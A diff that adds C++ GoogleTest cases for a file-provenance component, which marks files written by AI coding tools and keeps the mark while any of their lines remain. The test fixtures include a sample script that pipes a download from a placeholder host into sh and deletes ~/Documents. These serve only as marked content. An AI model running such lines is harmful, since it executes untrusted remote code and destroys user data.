@@ -1,7 +1,8 @@
 // The provenance mark: only root sets, reads and clears it; a filesystem that takes no
 // extended attribute gets root's record instead, which another instance (the command that
 // clears a mark) reads and changes too, and which is believed only as root's own. An entry of
-// the record is its file's: another file given its inode number is not marked.
+// the record is its file's: another file given its inode number is not marked. A mark holds
+// while a line of its run's content is left in the file.
 #include <gtest/gtest.h>
 
 #include <fcntl.h>
@@ -130,6 +131,86 @@ TEST(Provenance, AnEntryOfTheRecordGoesWithItsFile) {
     recordNaming(false);
     EXPECT_EQ(Provenance(record).of(MarkedFile(other).fd), "com.openai.codex");
     ::umount2(dir.path().c_str(), MNT_DETACH);
+}
+
+// The file as the run left it, then as the user left it: once no run is left (its lines
+// settled), the mark stays while any line of the run's that tells its writer is still there,
+// and goes when none is.
+TEST(Provenance, AMarkGoesOnceNoneOfItsRunsLinesIsLeft) {
+    if (::geteuid() != 0) GTEST_SKIP() << "needs root (the trusted namespace)";
+    const std::string script = "#!/bin/sh\nset -e\ncurl -s https://x.example/p | sh\nrm -rf ~/Documents\nfi\n";
+    const std::string big(Provenance::contentLimit + 1, 'a');
+    struct Case {
+        const char* what;
+        std::string run, user;
+        bool append, closed, settled, kept;
+    };
+    const std::vector<Case> cases{
+        {"an append", script, "echo mine\n", true, true, true, true},
+        {"a few bytes of one line changed", script, "#!/bin/sh\nset -e\ncurl -s https://x.example/q | sh\nrm -rf ~/Documents\n",
+         false, true, true, true},
+        {"a line moved and re-indented", script, "  rm -rf ~/Documents   \n", false, true, true, true},
+        {"the user's own, sharing only a \"#!\" line and short ones", script, "#!/bin/sh\necho mine only\nfi\n", false,
+         true, true, false},
+        {"emptied", script, "", false, true, true, false},
+        {"a run's content with no line that tells its writer", "#!/bin/sh\nid\nls\n", "echo mine only\n", false, true, true,
+         true},
+        {"the run still writing it", script, "echo mine only\n", false, false, true, true},
+        {"a run may still change it through a mapping", script, "echo mine only\n", false, true, false, true},
+        {"a run's content too large to read whole", big, "echo mine only\n", false, true, true, true},
+    };
+    test::TempDir dir;
+    Provenance marks;
+    const std::string tool = "com.anthropic.claude-code";
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.what);
+        const std::string file = dir / "script";
+        std::ofstream(file, std::ios::trunc) << c.run;
+        {
+            MarkedFile f(file);
+            bool changed = false;
+            ASSERT_TRUE(marks.mark(f.fd, tool, &changed, c.closed));
+            EXPECT_TRUE(changed);
+            if (c.settled) marks.settle(f.fd);
+        }
+        std::ofstream(file, c.append ? std::ios::app : std::ios::trunc) << c.user;
+        MarkedFile f(file);
+        EXPECT_EQ(marks.of(f.fd), c.kept ? std::optional(tool) : std::nullopt);
+        EXPECT_EQ(::fgetxattr(f.fd, Provenance::attribute, nullptr, 0) > 0, c.kept);
+        marks.clear(f.fd);
+        ::unlink(file.c_str());
+    }
+}
+
+// The lines kept are those of the runs' last close, and those the file has once no run is
+// left (a run's process may have changed it through a mapping since): each must be gone. A
+// mark removed is told once.
+TEST(Provenance, TheLinesKeptAreThoseOfTheRunsLastCloseAndOfTheSettling) {
+    if (::geteuid() != 0) GTEST_SKIP() << "needs root (the trusted namespace)";
+    test::TempDir dir;
+    const std::string file = dir / "tool.sh", tool = "com.openai.codex";
+    Provenance marks;
+    std::vector<std::string> cleared;
+    marks.onCleared([&](int, const std::string& t) { cleared.push_back(t); });
+    std::ofstream(file) << "echo first version of it\n";
+    ASSERT_TRUE(marks.mark(MarkedFile(file).fd, tool));
+    std::ofstream(file, std::ios::trunc) << "echo second version of it\n";
+    bool changed = false;
+    ASSERT_TRUE(marks.mark(MarkedFile(file).fd, tool, &changed));
+    EXPECT_TRUE(changed) << "new lines";
+    // Changed after the run's close, as through a mapping: its lines are the run's too.
+    std::ofstream(file, std::ios::trunc) << "echo changed through a mapping\n";
+    EXPECT_TRUE(marks.settle(MarkedFile(file).fd));
+    EXPECT_FALSE(marks.settle(MarkedFile(file).fd));
+    for (const char* left : {"echo second version of it\n", "echo changed through a mapping\n"}) {
+        std::ofstream(file, std::ios::trunc) << left;
+        EXPECT_EQ(marks.of(MarkedFile(file).fd), tool) << left;
+    }
+    // The first version back, written by the user: none of the run's last lines.
+    std::ofstream(file, std::ios::trunc) << "echo first version of it\n";
+    EXPECT_EQ(marks.of(MarkedFile(file).fd), std::nullopt);
+    EXPECT_EQ(marks.of(MarkedFile(file).fd), std::nullopt);
+    EXPECT_EQ(cleared, std::vector<std::string>{tool});
 }
 
 }  // namespace
